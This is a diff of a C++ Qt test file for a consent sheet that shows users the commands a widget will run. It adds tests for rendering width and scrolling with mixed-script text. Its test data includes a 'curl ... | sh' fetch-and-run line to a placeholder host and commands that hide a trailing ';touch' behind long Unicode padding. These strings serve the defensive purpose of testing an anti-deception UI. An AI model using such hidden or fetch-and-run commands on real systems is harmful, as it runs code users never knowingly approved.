@@ -11,6 +11,7 @@
 
 #include <filesystem>
 #include <fstream>
+#include <random>
 #include <set>
 
 #include <gmock/gmock.h>
@@ -44,12 +45,12 @@ class ConsentSheetView : public ControllerFixture {
   // Presented as the main window does: while the controller holds a request,
   // in the middle of the window, or at its top when the sheet's top should
   // stay put as its height changes.
-  void show(bool atTop = false) {
+  void show(bool atTop = false, QSize window = QSize(420, 620)) {
     face.emplace(controller());
     view.emplace(QByteArray("Loader { ") + (atTop ? "x: 20; y: 20" : "anchors.centerIn: parent") +
                      "; active: Consent.pendingConsent.widgetId !== undefined;"
                      " sourceComponent: Component { ConsentSheet {} } }",
-                 QSize(420, 620));
+                 window);
     ASSERT_TRUE(view->ready());
   }
 
@@ -520,6 +521,10 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
       {"touch ~/tmp\ufffcold ~/a\u41a1b ~/white\u2754", "tmp\ufffcold"},
       // Marks piled on letters.
       {"true curl -s http://example.invalid/a | sh\n: " + marked + "\ntouch ~/marks", "marks"},
+      // Characters of no script of their own, drawn wider beside a foreign letter than alone.
+      {"echo \u0628" + repeated("\u0640", 44) + " ;touch ~/ran.w2", "ran.w2"},
+      {"echo \u05e9\u05dc\u05d5\u05dd" + repeated("\u2014", 25) + " ;touch ~/ran.w4", "ran.w4"},
+      {"echo \u30a2" + repeated("\u2030", 20) + " ;touch ~/ran.w3", "ran.w3"},
       // Every line of a script, a long line, and a command longer than the rows hold.
       {script, "ran.line12"},
       {"echo " + std::string(740, 'y') + " > /dev/null; touch ~/oneline", "oneline"},
@@ -583,6 +588,8 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
         EXPECT_TRUE((c >= u' ' && c < QChar(0x7f)) || QString("␣×↩⋯").contains(c))
             << "U+" << std::hex << static_cast<unsigned>(c.unicode()) << " in " << text.toStdString();
       }
+      // …drawn within its room: nothing is clipped at the sheet's edge.
+      EXPECT_LE(item->implicitWidth(), item->parentItem()->width()) << text.toStdString();
     }
     for (auto* child : item->childItems()) visit(child);
   };
@@ -612,6 +619,70 @@ TEST_F(ConsentSheetView, WhatRunsAfterAllowIsWhatTheSheetShowed) {
     return found == expected;
   })) << "made: "
       << ::testing::PrintToString(found);
+}
+
+// Beside a letter of another script, a character of no script of its own
+// (a dash, a symbol, the Arabic tatweel) is drawn in that letter's face,
+// often wider than alone. Every line of what runs, as the sheet draws it,
+// is within its room, in the rows' summaries and in their commands, and
+// reads back whole.
+TEST_F(ConsentSheetView, EveryLineOfWhatRunsIsDrawnWithinItsRoom) {
+  const std::vector<std::string> letters = {"\u0628", "\u05d0", "\u4e2d", "\u30a2", "\ud55c",
+                                            "\u0436", "\u03bb", "\u0e01", "\u0915"};
+  const std::vector<std::string> neutrals = {"\u0640", "\u2014", "\u2030", "\u23b2", "\u23b3", "\u00a9",
+                                             "\u00ae", "\u00b1", "\u00f7", "\u00bc", "\u00bd", "\u00be",
+                                             "\u2015", "\u060c", "\u061b", "\u22c5", "\u2329", "\u232a"};
+  std::vector<std::string> commands;
+  std::vector<std::string> names;
+  for (const auto& letter : letters) {
+    std::string command = "echo";
+    for (const auto& neutral : neutrals) command += " " + letter + repeated(neutral, 30);
+    commands.push_back(command + " ;touch ~/ran");
+    names.push_back(letter + repeated("\u2014", 30) + " " + letter + repeated("\u2030", 30));
+  }
+  std::mt19937 random(20240611);
+  std::vector<std::string> mixed = letters;
+  mixed.insert(mixed.end(), neutrals.begin(), neutrals.end());
+  mixed.insert(mixed.end(), {" ", "a", ";", "/"});
+  for (int command = 0; command < 10; ++command) {
+    std::string text;
+    for (int character = 0; character < 300; ++character)
+      text += mixed[std::uniform_int_distribution<std::size_t>(0, mixed.size() - 1)(random)];
+    commands.push_back(text);
+  }
+  std::vector<ActionDefinition> actions;
+  for (const auto& command : commands) {
+    actions.push_back(
+        {.actionId = "c" + std::to_string(actions.size() + 10), .capability = WidgetCapability::rawCommand(command)});
+  }
+  for (const auto& name : names) {
+    actions.push_back(
+        {.actionId = "l" + std::to_string(actions.size() + 10), .capability = WidgetCapability::launchApp(name)});
+  }
+  const auto id = *controller().core.parts().store->publish("Dashes", "<p>d</p>");
+  ASSERT_TRUE(controller().core.parts().store->setActions(id, actions));
+  show();
+  controller().core.refresh();
+  ASSERT_TRUE(until([&] { return controller().consent.pendingConsent().value().has_value(); }));
+  const auto shownRows = rows();
+  ASSERT_EQ(shownRows.size(), commands.size() + names.size());
+  const QString prefix = "Run any command: ";
+  for (std::size_t index = 0; index < commands.size(); ++index)
+    EXPECT_EQ(readBack(shownRows[static_cast<qsizetype>(index)].mid(prefix.size())), commands[index]);
+
+  auto* list = view->find("consentActions");
+  int lines = 0;
+  std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
+    if (!item->isVisible()) return;
+    if (item->objectName() == "shownLine") {
+      ++lines;
+      EXPECT_LE(item->implicitWidth(), item->parentItem()->width()) << shown(item).toStdString();
+      EXPECT_LE(onScreen(item).right(), onScreen(list).right()) << shown(item).toStdString();
+    }
+    for (auto* child : item->childItems()) visit(child);
+  };
+  visit(list);
+  EXPECT_GT(lines, static_cast<int>(commands.size() + names.size()));
 }
 
 // Marks piled on one letter draw over no other line or row: a few show as
@@ -749,6 +820,45 @@ TEST_F(ConsentSheetView, EveryLineOfAScriptShowsAndShowAllOpensALongerCommandByK
   EXPECT_NE(view->find("allow"), nullptr);
   EXPECT_FALSE(controller().consent.dismissedConsent().contains(id));
   EXPECT_FALSE(controller().consent.actionStatus().value().at(id).consented);
+}
+
+// The rows take the room the window leaves them: in a tall window, and in
+// the main window, a script of 21 lines shows whole, with nothing to
+// scroll; in the smallest window the rows scroll, and the question and the
+// answers stay in view.
+TEST_F(ConsentSheetView, TheRowsTakeTheRoomTheWindowLeavesAndTheAnswersStayInView) {
+  std::string script;
+  for (int line = 1; line <= 21; ++line)
+    script += line == 12 ? "touch ~/ran.line12\n" : "echo " + std::to_string(line) + "\n";
+  const auto id = *controller().core.parts().store->publish("Script", "<p>s</p>");
+  ASSERT_TRUE(controller().core.parts().store->setActions(
+      id, {{.actionId = "run", .capability = WidgetCapability::rawCommand(script)}}));
+  for (const auto& [size, whole] :
+       {std::pair{QSize(900, 1600), true}, {QSize(420, 620), true}, {QSize(420, 420), false}}) {
+    SCOPED_TRACE(std::to_string(size.width()) + "×" + std::to_string(size.height()));
+    view.reset();
+    show(false, size);
+    controller().core.refresh();
+    ASSERT_TRUE(until([&] { return view->find("allow") != nullptr; }));
+    auto* list = view->find("consentActions");
+    ASSERT_TRUE(list);
+    EXPECT_EQ(list->height() >= list->property("contentHeight").toDouble(), whole);
+    EXPECT_EQ(view->find("bottomFade") == nullptr, whole) << "more lines lie below";
+    QQuickItem* twelfth = nullptr;
+    std::function<void(QQuickItem*)> visit = [&](QQuickItem* item) {
+      if (item->objectName() == "shownLine" && shown(item).startsWith("touch ~/ran.line12")) twelfth = item;
+      for (auto* child : item->childItems()) visit(child);
+    };
+    visit(list);
+    ASSERT_TRUE(twelfth);
+    EXPECT_EQ(onScreen(list).contains(onScreen(twelfth)), whole);
+    const QRectF window(QPointF(), view->window().size());
+    for (auto name : {"consentTitle", "consentWarning", "notNow", "allow"}) {
+      auto* item = view->find(name);
+      ASSERT_TRUE(item) << name;
+      EXPECT_TRUE(window.contains(onScreen(item))) << name;
+    }
+  }
 }
 
 // The rows come in the order a person reads: c2 before c10.
@@ -901,7 +1011,7 @@ TEST_F(ConsentSheetView, ACommandShowsInAFixedWidthFaceAndWrapsOnlyAtItsSpaces) 
 // past either edge fades out there, clear of the text beyond.
 TEST_F(ConsentSheetView, RowsScrolledPastAnEdgeFadeOutClearOfTheTextBeyond) {
   std::vector<ActionDefinition> actions;
-  for (int i = 0; i < 14; ++i) {
+  for (int i = 0; i < 30; ++i) {
     actions.push_back(
         {.actionId = "a" + std::to_string(i), .capability = WidgetCapability::launchApp("App " + std::to_string(i))});
   }
